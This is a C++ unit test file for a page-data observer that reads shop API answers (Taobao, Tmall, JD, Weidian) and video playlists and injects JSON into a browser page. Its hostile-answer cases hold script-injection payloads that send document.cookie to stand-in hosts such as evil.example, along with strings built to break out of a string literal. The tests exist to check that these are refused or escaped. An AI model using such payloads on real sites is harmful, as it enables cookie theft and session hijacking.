/*
 * Drives ResponseObserver through FakeBrowserHost and checks two results: the scripts the host was
 * asked to run in the page, and the playlist the observer kept. Each table case replays recorded
 * responses, toolbar reloads or link clicks. Separate tests cover the body and segment caps, how
 * the injected literals read back, which addresses get a body read, configured origins, failure
 * reports, late or orphaned work, and the batching of one turn's answers. Replay only queues the
 * body reads and RunPending performs them, so every test replays first, runs the pending work, and
 * checks last.
 */
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <ostream>

#include "capture/download/HlsPlaylist.h"
#include "capture/pagedata/ResponseObserver.h"
#include "tests/unit/FakeBrowserHost.h"

namespace trawlbox {
namespace {

using testing::FakeBrowserHost;
using testing::RecordedResponse;

// --- Addresses as the shops' pages request them.
const std::string kTaobaoItem =
    "https://h5api.m.taobao.com/h5/mtop.taobao.pcdetail.data.get/1.0/?jsv=2.7.2&appKey=12574478"
    "&api=mtop.taobao.pcdetail.data.get&type=jsonp&callback=mtopjsonppcdetail1"
    "&data=%7B%22id%22%3A%22600%22%7D";
// Has no data parameter, and its callback name differs from the one in kTaobaoItem;
// SecondCallbackNameIsUnwrapped shows that this second name is stripped as well.
const std::string kTmallItem =
    "https://h5api.m.tmall.com/h5/mtop.taobao.pcdetail.data.get/1.0/?jsv=2.7.2&appKey=12574478"
    "&callback=mtopjsonppcdetail2";
// The data parameter is percent-encoded JSON, and the observer passes it on still encoded.
// CommentListPageNumberReachesThePageVariable decodes it back and expects pageNum 3.
const std::string kTmallComments =
    "https://h5api.m.tmall.com/h5/mtop.alibaba.review.list.for.new.pc.detail/1.0/?jsv=2.7.4"
    "&appKey=12574478&t=1&data=%7B%22itemId%22%3A%22600%22%2C%22pageNum%22%3A3%7D&type=jsonp";
// Has no "data=" parameter; its last parameter, "database", only begins with "data", and
// CommentListWithoutDataChangesNothing expects no script from it. The other comment-list cases
// append their own "&data=".
const std::string kTmallCommentsWithoutData =
    "https://h5api.m.tmall.com/h5/mtop.alibaba.review.list.for.new.pc.detail/1.0/?jsv=2.7.4"
    "&type=jsonp&database";
// The two addresses share host and query and differ only in path, yet they set different page
// variables (see WeidianDescriptionAndSku).
const std::string kWeidianDesc = "https://thor.weidian.com/detail/getDetailDesc/1.0?param=%7B%7D";
const std::string kWeidianSku = "https://thor.weidian.com/detail/getItemSkuInfo/1.0?param=%7B%7D";
const std::string kJd =
    "https://api.m.jd.com/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness&client=pc";
// Same path and query as kJd on another host; JdHkAnswerSetsTheJdVariable expects the same
// variable for both.
const std::string kJdHk =
    "https://api.m.jd.hk/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness&client=pc";
const std::string kPlaylistDir = "https://cloud.video.taobao.com/play/u/1/p/1/e/6/t/1/";
// The query is part of the address the observer records, and PlaylistIsRecordedWithItsAddress
// compares the whole text, query included.
const std::string kPlaylist = kPlaylistDir + "main.m3u8?auth_key=1700000000-0-0-abc";
const std::string kPlaylist2 = "https://cloud.video.taobao.com/other/v2.m3u8?auth_key=2-0-0-def";
// Matches no rule, so its answer is never read.
const std::string kPicture = "https://img.alicdn.com/imgextra/i1/1/O1CN01.jpg";

const std::string kJsonType = "application/json";
// Only one of the playlist content types in use; other cases send "application/octet-stream" or
// "application/x-mpegURL; charset=utf-8" to show that the body, not the type, decides.
const std::string kPlaylistType = "application/vnd.apple.mpegurl";
const std::string kMaster = "https://cloud.video.taobao.com/play/u/1/master.m3u8";
// A master playlist of two variants and no segments; AMasterPlaylistReplacesAMediaOneAndStays uses
// it after a media playlist.
const std::string kMasterBody =
    "#EXTM3U\n#EXT-X-STREAM-INF:BANDWIDTH=800000\nlow.m3u8\n"
    "#EXT-X-STREAM-INF:BANDWIDTH=5000000\nhigh.m3u8\n";

// A JSON object text of exactly `units` UTF-16 code units (at least 8), made of `filler`.
std::string JsonOfLength(std::size_t units, const std::string& filler = "x",
                         std::size_t fillerUnits = 1) {
  // The 6 units of the opening text and the 2 of the closing quote and brace make the 8 counted
  // from the start. Example: 151 with filler "😀" of 2 units adds 71 emoji (8 + 142 = 150), then
  // one "x" makes 151. Asking for fewer than 8 still returns 8 units.
  std::string text = "{\"d\":\"";
  std::size_t length = 8;
  while (length + fillerUnits <= units) {
    text += filler;
    length += fillerUnits;
  }
  while (length < units) {
    text += "x";
    ++length;
  }
  return text + "\"}";
}

// `levels` arrays, one inside the other, around `inner`.
std::string Nested(std::size_t levels, const std::string& inner = "") {
  // Nested(2) is "[[]]"; Nested(200000) is 400000 bytes of brackets.
  return std::string(levels, '[') + inner + std::string(levels, ']');
}

// These two lengths sit on either side of the size threshold for item data: 150 units is ignored
// and 151 is injected, counted in UTF-16 units rather than bytes.
const std::string k150 = JsonOfLength(150);
const std::string k151 = JsonOfLength(151);
// 150 UTF-16 units although far more bytes: each emoji counts 2.
const std::string k150WithEmoji = JsonOfLength(150, "😀", 2);

// Status 200 with no headers except Content-Type, which is added only when contentType is
// non-empty. Passing "" gives an answer without a type, which item data needs but comment-list
// requests do not. A std::nullopt body stands for an answer whose body could not be had.
RecordedResponse Answer(std::string address, std::optional<std::string> body,
                        std::string contentType = kJsonType) {
  RecordedResponse response{std::move(address), 200, {}, std::move(body)};
  if (!contentType.empty()) response.headers.emplace_back("Content-Type", contentType);
  return response;
}

// One thing that happens to the observer.
struct Step {
  // For ToolbarReload and LinkClick the response stays empty and is never read.
  enum Kind { Response, ToolbarReload, LinkClick } kind = Response;
  RecordedResponse response;
};
Step Respond(RecordedResponse response) { return {Step::Response, std::move(response)}; }
const Step kToolbarReload{Step::ToolbarReload, {}};
const Step kLinkClick{Step::LinkClick, {}};

// The name becomes the test name through INSTANTIATE_TEST_SUITE_P, so it has to be unique and made
// only of letters, digits and underscores.
struct ObserverCase {
  std::string name;
  std::vector<Step> steps;
  std::vector<std::string> scripts;   // what the observer runs in the page, in order
  std::vector<std::string> playlist;  // the address of the playlist recorded at the end
};

// Writes one "#EXTINF:10.0," line before each segment line, between the header tags and
// "#EXT-X-ENDLIST"; lineEnd sets the line ending used throughout.
std::string PlaylistBody(const std::vector<std::string>& segmentLines,
                         const std::string& lineEnd = "\n") {
  std::string body =
      "#EXTM3U" + lineEnd + "#EXT-X-VERSION:3" + lineEnd + "#EXT-X-TARGETDURATION:10" + lineEnd;
  for (const std::string& line : segmentLines) {
    body += "#EXTINF:10.0," + lineEnd + line + lineEnd;
  }
  return body + "#EXT-X-ENDLIST" + lineEnd;
}

// Each case runs in a fresh host and observer. Worked examples: TokenEmptyKeepsTheEarlierVariable
// overwrites 20 filler units after the opening 6 of a 200-unit object, so the second answer is
// still valid JSON above the threshold, yet it adds no script. Nested(512) is injected and
// Nested(513) is not. ItemDataIsReserialised expects the whitespace between tokens removed.
const std::vector<ObserverCase> kCases = {
    // Item data answers.
    {"TaobaoWrappedPayloadOf151IsInjected",
     {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k151 + ")"))},
     {"var taobao_config=" + k151},
     {}},
    {"PayloadOf150IsIgnored",
     {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k150 + ")"))},
     {},
     {}},
    {"PayloadOf150UnitsWithEmojiIsIgnored",
     {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k150WithEmoji + ")"))},
     {},
     {}},
    {"EmojiPayloadOf151UnitsIsInjectedWhole",
     {Respond(Answer(kTaobaoItem, JsonOfLength(151, "😀", 2)))},
     {"var taobao_config=" + JsonOfLength(151, "😀", 2)},
     {}},
    {"UnwrappedAnswerIsInjectedWhole",
     {Respond(Answer(kTmallItem, k151))},
     {"var tmall_config=" + k151},
     {}},
    {"SecondCallbackNameIsUnwrapped",
     {Respond(Answer(kTmallItem, "mtopjsonppcdetail2(" + k151 + ")"))},
     {"var tmall_config=" + k151},
     {}},
    {"WhiteSpaceAroundTheAnswerIsTrimmed",
     {Respond(Answer(kTaobaoItem, " \t\r\n\v\fmtopjsonppcdetail1(" + k151 + ")\r\n "))},
     {"var taobao_config=" + k151},
     {}},
    {"TokenEmptyKeepsTheEarlierVariable",
     {Respond(Answer(kTmallItem, k151)),
      Respond(Answer(
          kTmallItem,
          "mtopjsonppcdetail2(" + JsonOfLength(200).replace(6, 20, "FAIL_SYS_TOKEN_EMPTY") + ")"))},
     {"var tmall_config=" + k151},
     {}},
    {"ItemDataWithoutContentTypeIsIgnored", {Respond(Answer(kTaobaoItem, k151, ""))}, {}, {}},
    {"ItemDataWithoutBodyIsIgnored", {Respond(Answer(kTaobaoItem, std::nullopt))}, {}, {}},
    {"ItemDataIsReserialised",
     {Respond(Answer(kTaobaoItem, "{ \"a\" : [1, 2.5, true, null],\n \"b\" : \"" +
                                      std::string(150, 'y') + "\" }"))},
     {"var taobao_config={\"a\":[1,2.5,true,null],\"b\":\"" + std::string(150, 'y') + "\"}"},
     {}},

    // Plain answers.
    {"JdAnswerOf10IsIgnored", {Respond(Answer(kJd, "  {\"a\":\"12\"}  \n"))}, {}, {}},
    {"JdAnswerOf11IsInjected",
     {Respond(Answer(kJd, "  {\"a\":\"123\"}\n"))},
     {"jingdong_config={\"a\":\"123\"};void 0"},
     {}},
    {"JdHkAnswerSetsTheJdVariable",
     {Respond(Answer(kJdHk, "{\"price\":\"9.90\"}"))},
     {"jingdong_config={\"price\":\"9.90\"};void 0"},
     {}},
    {"WeidianDescriptionAndSku",
     {Respond(Answer(kWeidianDesc, "{\"result\":{\"desc\":1}}")),
      Respond(Answer(kWeidianSku, "{\"result\":{\"sku\":2}}"))},
     {"weidian_item_config={\"result\":{\"desc\":1}};void 0",
      "weidian_sku_config={\"result\":{\"sku\":2}};void 0"},
     {}},
    {"PlainAnswerWithoutBodyIsIgnored", {Respond(Answer(kJd, std::nullopt))}, {}, {}},
    {"OtherAddressesAreLeftAlone", {Respond(Answer(kPicture, k151, "image/jpeg"))}, {}, {}},
    {"JdAddressWithAnotherFunctionIsLeftAlone",
     {Respond(Answer("https://api.m.jd.com/?appid=pc-item-soa&functionId=other", k151))},
     {},
     {}},

    // Comment list requests (the answer is not read; no content type needed).
    {"CommentListDataIsPassedOn",
     {Respond(Answer(kTmallComments, std::nullopt, ""))},
     {"window.tmall_review_page = JSON.parse(decodeURIComponent(\""
      "%7B%22itemId%22%3A%22600%22%2C%22pageNum%22%3A3%7D\"))\n"},
     {}},
    {"CommentListWithoutDataChangesNothing",
     {Respond(Answer(kTmallCommentsWithoutData, k151))},
     {},
     {}},
    {"CommentListLastDataWins",
     {Respond(Answer(kTmallCommentsWithoutData + "&data=1&x&data=2", std::nullopt))},
     {"window.tmall_review_page = JSON.parse(decodeURIComponent(\"2\"))\n"},
     {}},

    // Playlists: the player's, recorded whole for the capture to read (the program reads
    // a master playlist's variants itself).
    {"PlaylistIsRecordedWithItsAddress",
     {Respond(Answer(kPlaylist, PlaylistBody({"seg-0.ts?auth_key=a", "seg-1.ts?auth_key=b"}),
                     kPlaylistType))},
     {},
     {kPlaylist}},
    {"PlaylistIsKnownByItsBodyWhateverItsType",
     {Respond(Answer(kPlaylist, PlaylistBody({"s.ts"}), "application/octet-stream"))},
     {},
     {kPlaylist}},
    {"PlaylistOfAnotherPlaylistType",
     {Respond(Answer(kPlaylist2, PlaylistBody({"s.ts"}), "application/x-mpegURL; charset=utf-8"))},
     {},
     {kPlaylist2}},
    {"PlaylistTypedBodyWithoutTheFirstLineIsNoPlaylist",
     {Respond(Answer(kPlaylist2, "{\"error\":\"expired\"}", kPlaylistType))},
     {},
     {}},
    {"APageAtAPlaylistAddressIsNotRecorded",
     {Respond(Answer(kPlaylist, "<!doctype html><p>gone", "text/html"))},
     {},
     {}},
    {"TheFirstMediaPlaylistStays",
     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1"}), kPlaylistType)),
      Respond(Answer(kPlaylist2, PlaylistBody({"c.ts?auth_key=3"}), kPlaylistType))},
     {},
     {kPlaylist}},
    {"AMasterPlaylistReplacesAMediaOneAndStays",
     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts"}), kPlaylistType)),
      Respond(Answer(kMaster, kMasterBody, kPlaylistType)),
      Respond(Answer(kPlaylist2, kMasterBody, kPlaylistType))},
     {},
     {kMaster}},
    {"PlaylistWithoutBodyKeepsTheRecordedOne",
     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1"}), kPlaylistType)),
      Respond(Answer(kPlaylist2, std::nullopt, kPlaylistType))},
     {},
     {kPlaylist}},
    {"ToolbarReloadForgetsThePlaylist",
     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1"}), kPlaylistType)), kToolbarReload},
     {},
     {}},
    {"LinkClickKeepsThePlaylist",
     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1"}), kPlaylistType)), kLinkClick},
     {},
     {kPlaylist}},

    // Hostile answers: only JSON data is ever injected.
    {"ItemDataThatIsCodeIsIgnored",
     {Respond(Answer(kTaobaoItem,
                     "mtopjsonppcdetail1(" + k151 + ");fetch('//evil/'+document.cookie))"))},
     {},
     {}},
    {"ItemDataCallingAFunctionIsIgnored",
     {Respond(Answer(kTmallItem, "alert(document.cookie)||" + k151))},
     {},
     {}},
    {"PlainAnswerThatIsCodeIsIgnored",
     {Respond(Answer(kJd, "window.location='https://evil.example/'+document.cookie"))},
     {},
     {}},
    {"PlainAnswerWithTrailingCodeIsIgnored",
     {Respond(Answer(kWeidianSku, "{\"a\":1};alert(1)"))},
     {},
     {}},
    {"PlainAnswerWithSeparatorCharactersIsReserialised",
     {Respond(Answer(kWeidianDesc, "{\"t\":\"a\u2028b</script>\\u0000\"}"))},
     {"weidian_item_config={\"t\":\"a\u2028b</script>\\u0000\"};void 0"},
     {}},
    {"CommentListDataCannotEndTheLiteral",
     {Respond(Answer(kTmallCommentsWithoutData + "&data=%7B%7D\"));alert(document.cookie);//",
                     std::nullopt, ""))},
     {"window.tmall_review_page = JSON.parse(decodeURIComponent("
      "\"%7B%7D\\\"));alert(document.cookie);//\"))\n"},
     {}},
    // Deeply nested answers are refused before anything recurses over them.
    {"AnswerNestedDeeperThanTheLimitIsIgnored",
     {Respond(Answer(kJd, Nested(200000))), Respond(Answer(kTaobaoItem, Nested(513, k151)))},
     {},
     {}},
    {"AnswerNestedAtTheLimitIsInjected",
     {Respond(Answer(kJd, Nested(512)))},
     {"jingdong_config=" + Nested(512) + ";void 0"},
     {}},
    {"CommentListBackslashCannotEscapeTheQuote",
     {Respond(Answer(kTmallCommentsWithoutData + "&data=x\\", std::nullopt, ""))},
     {"window.tmall_review_page = JSON.parse(decodeURIComponent(\"x\\\\\"))\n"},
     {}},
};

// Test names and failure reports show the case by its name.
void PrintTo(const ObserverCase& c, std::ostream* os) { *os << c.name; }

// Parameterised over kCases; PrintTo above makes failures show the case name.
class ResponseObserverTable : public ::testing::TestWithParam<ObserverCase> {};

TEST_P(ResponseObserverTable, RunsTheExpectedScriptsAndRecordsThePlaylist) {
  const ObserverCase& c = GetParam();
  FakeBrowserHost host;
  // The second argument receives injections the browser could not run; nullptr here, so none are
  // reported.
  ResponseObserver observer(host, nullptr);
  for (const Step& step : c.steps) {
    switch (step.kind) {
      case Step::Response:
        // The host hands the recorded response to the handler the observer registered with it.
        host.Replay(step.response);
        break;
      case Step::ToolbarReload:
        // The playlist is reset by this explicit ClearPlaylist call, not by the observer seeing
        // the reload. LinkClick does not call it, and LinkClickKeepsThePlaylist expects the
        // playlist kept.
        observer.ClearPlaylist();
        host.Reload();
        break;
      case Step::LinkClick:
        host.SimulateNavigation("https://item.taobao.com/item.htm?id=2");
        break;
    }
    // Running the pending work after each step makes every step a turn of its own. Answers of one
    // turn would be joined into a single try-wrapped script, so this is why the table's expected
    // scripts are bare statements.
    host.RunPending();
  }
  EXPECT_EQ(host.scripts, c.scripts);
  std::vector<std::string> recorded;
  // Playlist() tests as false when nothing is kept; at most one address is compared.
  if (observer.Playlist()) recorded.push_back(observer.Playlist()->address);
  EXPECT_EQ(recorded, c.playlist);
}

// Names each instance after its case, so a failure names the case that broke.
INSTANTIATE_TEST_SUITE_P(Cases, ResponseObserverTable, ::testing::ValuesIn(kCases),
                         [](const auto& info) { return info.param.name; });

// Both answers are sent in one turn; the one a unit over kMaxBodyBytes is dropped. Only "x" filler
// is used, so bytes and units agree.
TEST(ResponseObserver, AnswerLongerThanTheBodyLimitIsIgnored) {
  FakeBrowserHost host;
  ResponseObserver observer(host, nullptr);
  const std::string fits = JsonOfLength(kMaxBodyBytes);
  host.Replay(Answer(kJd, JsonOfLength(kMaxBodyBytes + 1)));
  host.Replay(Answer(kWeidianDesc, fits));
  host.RunPending();
  ASSERT_EQ(host.scripts.size(), 1u);
  // With the other answer dropped, the turn yields one script, and it is sent without the try
  // wrapping that several answers get.
  EXPECT_TRUE(host.scripts[0].starts_with("weidian_item_config=")) << host.scripts[0].substr(0, 40);
}

TEST(ResponseObserver, PlaylistOfMoreSegmentsThanTheCapIsRefusedWithALine) {
  FakeBrowserHost host;
  ResponseObserver observer(host, nullptr);
  // Builds count identical segment lines, so the segment count alone decides.
  const auto lines = [](std::size_t count) {
    return std::vector<std::string>(count, "s.ts?auth_key=a");
  };
  ::testing::internal::CaptureStderr();
  // One segment over the cap: the playlist is refused, and the only stderr output is the line
  // naming its address.
  host.Replay(Answer(kPlaylist2, PlaylistBody(lines(kMaxHlsSegments + 1)), kPlaylistType));
  host.RunPending();
  const std::string output = ::testing::internal::GetCapturedStderr();
  EXPECT_FALSE(observer.Playlist());

  // Exactly at the cap the playlist is accepted, so the cap counts as inclusive; stderr is no
  // longer captured at this point.
  host.Replay(Answer(kPlaylist, PlaylistBody(lines(kMaxHlsSegments)), kPlaylistType));
  host.RunPending();
  ASSERT_TRUE(observer.Playlist());
  EXPECT_EQ(observer.Playlist()->address, kPlaylist);
  // The expected message spells the cap as 10000, so it has to change together with
  // kMaxHlsSegments.
  EXPECT_EQ(output,
            "trawlbox: ignored a playlist of more than 10000 segments: " + kPlaylist2 + "\n");
}

// --- What the injected scripts mean in the page.

// decodeURIComponent of well-formed text.
std::string PercentDecoded(const std::string& text) {
  // Expects well-formed input: two hex digits after each '%' (stoi throws on anything else). A '%'
  // with fewer than two characters after it is copied as it stands.
  std::string out;
  for (std::size_t i = 0; i < text.size(); ++i) {
    if (text[i] == '%' && i + 2 < text.size()) {
      out += static_cast<char>(std::stoi(text.substr(i + 1, 2), nullptr, 16));
      i += 2;
    } else {
      out += text[i];
    }
  }
  return out;
}

// The string literal of a comment-list script, read back as the page's parser reads it.
std::string CommentListLiteral(const std::string& script) {
  // Strips the fixed head and tail and reads what remains as a JSON string. The observer's
  // escaping must therefore give a valid JSON string literal that reads back to the exact data.
  // EXPECT rather than ASSERT lets the parse still run and report a malformed script.
  const std::string head = "window.tmall_review_page = JSON.parse(decodeURIComponent(";
  const std::string tail = "))\n";
  EXPECT_TRUE(script.starts_with(head) && script.ends_with(tail)) << script;
  return nlohmann::json::parse(
             script.substr(head.size(), script.size() - head.size() - tail.size()))
      .get<std::string>();
}

// Follows the page's own path: string literal, then decodeURIComponent, then JSON.parse, which
// must yield pageNum 3 from kTmallComments.
TEST(ResponseObserver, CommentListPageNumberReachesThePageVariable) {
  FakeBrowserHost host;
  ResponseObserver observer(host, nullptr);
  host.Replay(Answer(kTmallComments, std::nullopt, ""));
  host.RunPending();
  ASSERT_EQ(host.scripts.size(), 1u);
  const nlohmann::json page =
      nlohmann::json::parse(PercentDecoded(CommentListLiteral(host.scripts[0])));
  EXPECT_EQ(page["pageNum"], 3);
}

TEST(ResponseObserver, HostileCommentListDataStaysOneLiteral) {
  // The cases include a quote that would close the literal, a lone backslash, a backslash before a
  // quote, U+2028, a newline, "</script>" and a NUL byte. The NUL case is built with an explicit
  // length of 8 so the byte stays in the string instead of ending it.
  const std::vector<std::string> hostile = {"\"));alert(1);//",         "\\",   "\\\"",
                                            "%22\u2028\"+alert(1)+\"",  "a\nb", "</script>\"",
                                            std::string("nul\0byte", 8)};
  for (const std::string& data : hostile) {
    // A fresh host and observer per value, so each loop yields exactly one script.
    FakeBrowserHost host;
    ResponseObserver observer(host, nullptr);
    host.Replay(Answer(kTmallCommentsWithoutData + "&data=" + data, std::nullopt, ""));
    host.RunPending();
    ASSERT_EQ(host.scripts.size(), 1u) << data;
    EXPECT_EQ(CommentListLiteral(host.scripts[0]), data);
  }
}

// PendingCount counts queued body reads: the picture and the script file get none, kJd gets one.
TEST(ResponseObserver, ReadsBodiesOnlyOfMatchingAddresses) {
  FakeBrowserHost host;
  ResponseObserver observer(host, nullptr);
  host.Replay(Answer(kPicture, "x", "image/jpeg"));
  host.Replay(Answer("https://g.alicdn.com/app.js", k151, "application/javascript"));
  EXPECT_EQ(host.PendingCount(), 0u);
  host.Replay(Answer(kJd, k151));
  EXPECT_EQ(host.PendingCount(), 1u);
}

// At construction the observer hands the host each rule's addressText, in the order AnswerRules
// gives for the default origins. The inner scope ends the observer's life, and by then the list
// must be empty again.
TEST(ResponseObserver, TellsTheHostWhichAnswersItReads) {
  FakeBrowserHost host;
  {
    ResponseObserver observer(host, nullptr);
    std::vector<std::string> expected;
    for (const AnswerRule& rule : AnswerRules(InterfaceOrigins{}))
      expected.push_back(rule.addressText);
    EXPECT_EQ(host.answerAddressTexts, expected);
    EXPECT_EQ(host.answerAddressTexts.front(), ".m3u8");
    EXPECT_EQ(host.answerAddressTexts.back(),
              "https://api.m.jd.hk/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness");
  }
  EXPECT_TRUE(host.answerAddressTexts.empty());
}

// The mapping replaces a built-in origin by a local one. The answer from the local address is
// injected and the one from kJd is not; a single answer in the turn means a bare script.
TEST(ResponseObserver, ConfiguredOriginsDecide) {
  FakeBrowserHost host;
  InterfaceOrigins origins;
  origins["https://api.m.jd.com"] = "http://127.0.0.1:8080/jd";
  ResponseObserver observer(host, nullptr, origins);
  host.Replay(
      Answer("http://127.0.0.1:8080/jd/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness",
             "{\"a\":\"123\"}"));
  host.Replay(Answer(kJd, "{\"b\":\"456\"}"));
  host.RunPending();
  EXPECT_EQ(host.scripts, std::vector<std::string>{"jingdong_config={\"a\":\"123\"};void 0"});
}

TEST(ResponseObserver, ReportsOnlyInjectionsTheBrowserCouldNotRun) {
  FakeBrowserHost host;
  std::vector<ScriptResult> failures;
  // The handler is called for failed injections only; it collects them for the checks below.
  ResponseObserver observer(host, [&](const ScriptResult& result) { failures.push_back(result); });
  // The first field is the error code: a non-zero code means the browser could not run the script.
  // Code 0 with a result is not reported.
  host.scriptResults = [](const std::string& script) {
    if (script.starts_with("weidian_item_config"))
      return ScriptResult{0x80004005u, "Unspecified error", ""};
    return ScriptResult{0, "", "null"};  // ran, or failed inside the page: not reported
  };
  // Two turns of the main loop, so two injections.
  host.Replay(Answer(kWeidianDesc, "{\"result\":\"desc\"}"));
  // A separate RunPending per answer gives two scripts, so only the one starting
  // "weidian_item_config" fails.
  host.RunPending();
  host.Replay(Answer(kWeidianSku, "{\"result\":\"sku\"}"));
  host.RunPending();
  ASSERT_EQ(host.scripts.size(), 2u);
  ASSERT_EQ(failures.size(), 1u);
  EXPECT_EQ(failures[0].errorCode, 0x80004005u);
  EXPECT_EQ(failures[0].errorDescription, "Unspecified error");
}

// A playlist asked for before the list was emptied (by the previous page) arrives after the
// next page opened: it is not that page's main video; one asked for afterwards is.
TEST(ResponseObserver, PlaylistOfAnEarlierPageArrivingLateIsDropped) {
  FakeBrowserHost host;
  int recorded = 0;
  ResponseObserver observer(host, nullptr);
  // The handler counts calls: once per injected script, and once for a recorded playlist, as the
  // last check shows.
  observer.SetAnswerInjectedHandler([&] { ++recorded; });
  host.Replay(Answer(kPlaylist, PlaylistBody({"old.ts?auth_key=1"}), kPlaylistType));
  observer.ClearPlaylist();  // the next page opens before the body arrived
  // The first playlist's body arrives only now, after the clear, so it is dropped and the handler
  // is not called.
  host.RunPending();
  EXPECT_FALSE(observer.Playlist());
  EXPECT_EQ(recorded, 0);

  host.Replay(Answer(kPlaylist, PlaylistBody({"new.ts?auth_key=1"}), kPlaylistType));
  host.RunPending();
  ASSERT_TRUE(observer.Playlist());
  EXPECT_NE(observer.Playlist()->body.find("new.ts"), std::string::npos);
  EXPECT_EQ(recorded, 1) << "whoever waits for the page hears of the playlist";
}

TEST(ResponseObserver, PendingWorkOfADestroyedObserverDoesNothing) {
  FakeBrowserHost host;
  int failures = 0;
  // Every script fails here, so a script run after destruction would both land in host.scripts and
  // raise failures.
  host.scriptResults = [](const std::string&) { return ScriptResult{1, "gone", ""}; };
  {
    ResponseObserver observer(host, [&](const ScriptResult&) { ++failures; });
    host.Replay(Answer(kJd, "{\"a\":\"123\"}"));
    host.Replay(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1"}), kPlaylistType));
    // Even this request-only answer is held until the turn ends, so all three are still pending
    // when the observer goes away.
    host.Replay(Answer(kTmallComments, std::nullopt, ""));  // its script waits for the turn's end
  }
  // All three pieces of pending work belonged to the destroyed observer; none may run a script or
  // call its handler.
  host.RunPending();
  EXPECT_TRUE(host.scripts.empty());
  EXPECT_EQ(failures, 0);
}

// Answers of one turn of the main loop reach the page as one script, in the order they came;
// each runs in a try block of its own, so one that throws in the page stops no other.
TEST(ResponseObserver, AnswersOfOneTurnAreInjectedTogetherInOrder) {
  FakeBrowserHost host;
  int injected = 0;
  ResponseObserver observer(host, nullptr);
  observer.SetAnswerInjectedHandler([&] { ++injected; });
  host.Replay(Answer(kWeidianSku, "{\"result\":\"sku\"}"));
  host.Replay(Answer(kTmallComments, std::nullopt, ""));
  host.Replay(Answer(kJd, "{\"a\":\"123\"}"));
  host.Replay(Answer(kWeidianDesc, "{\"result\":\"desc\"}"));
  host.RunPending();
  ASSERT_EQ(host.scripts.size(), 1u);
  // The comment list is read from its request, at once; the bodies follow in their order.
  EXPECT_EQ(host.scripts[0],
            "try{window.tmall_review_page = JSON.parse(decodeURIComponent("
            "\"%7B%22itemId%22%3A%22600%22%2C%22pageNum%22%3A3%7D\"))\n\n}catch(e){}\n"
            "try{weidian_sku_config={\"result\":\"sku\"};void 0\n}catch(e){}\n"
            "try{jingdong_config={\"a\":\"123\"};void 0\n}catch(e){}\n"
            "try{weidian_item_config={\"result\":\"desc\"};void 0\n}catch(e){}\n"
            "void 0");
  EXPECT_EQ(injected, 1);

  host.Replay(Answer(kJd, "{\"a\":\"456\"}"));  // a later turn: a script of its own
  host.RunPending();
  // One answer in a turn goes out bare, without the try block.
  EXPECT_EQ(host.scripts.back(), "jingdong_config={\"a\":\"456\"};void 0");
  EXPECT_EQ(injected, 2);
}

TEST(ResponseObserver, NoResponseHandlerIsLeftBehind) {
  FakeBrowserHost host;
  { ResponseObserver observer(host, nullptr); }
  host.Replay(Answer(kJd, "{\"a\":\"123\"}"));
  host.RunPending();
  EXPECT_TRUE(host.scripts.empty());
}

}  // namespace
}  // namespace trawlbox
